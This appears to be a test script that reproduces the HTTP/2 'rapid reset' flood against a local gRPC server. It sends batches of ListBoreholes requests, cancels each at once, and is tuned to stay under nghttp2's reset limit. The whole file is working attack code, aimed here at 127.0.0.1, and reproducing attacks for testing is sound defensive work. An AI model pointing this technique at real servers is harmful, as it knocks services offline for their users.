"""Sends complete ListBoreholes requests over TLS, each reset (RST_STREAM CANCEL) right after its
last frame, in batches: CALLS on each of CONNECTIONS connections, one connection after another
(nghttp2 ends a connection that resets 1,000 streams in a burst). Usage: rapid_reset.py PORT
CONNECTIONS CALLS. Prints the number of calls sent once the server has read them all."""

import socket
import struct
import sys

from stalled_streams import frame, h2_tls_context, list_boreholes_call


def read_until_ping_ack(s):
    """The server answers the PING once it has read every frame before it."""
    s.settimeout(20)
    pending = b""
    while True:
        data = s.recv(65536)
        if not data:
            raise SystemExit("the server closed the connection")
        pending += data
        while len(pending) >= 9:
            length = int.from_bytes(pending[:3], "big")
            if len(pending) < 9 + length:
                break
            kind, flags = pending[3], pending[4]
            if kind == 7:
                raise SystemExit("GOAWAY " + pending[9:9 + length].hex())
            pending = pending[9 + length:]
            if kind == 6 and flags & 1:
                return


def attack(context, port, calls):
    s = context.wrap_socket(socket.create_connection(("127.0.0.1", port)))
    block, body = list_boreholes_call("1")
    # The server's SETTINGS are acknowledged at once, so that nothing it sends waits for them.
    out = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, b"") + frame(4, 1, 0, b"")
    sid = 1
    for _ in range(calls):
        out += frame(1, 4, sid, block) + frame(0, 1, sid, body) + frame(3, 0, sid, struct.pack(">I", 8))
        sid += 2
    s.sendall(out + frame(6, 0, 0, b"12345678"))
    read_until_ping_ack(s)
    s.close()


def main():
    port, connections, calls = int(sys.argv[1]), int(sys.argv[2]), int(sys.argv[3])
    context = h2_tls_context()
    for _ in range(connections):
        attack(context, port, calls)
    print(connections * calls)


if __name__ == "__main__":
    main()
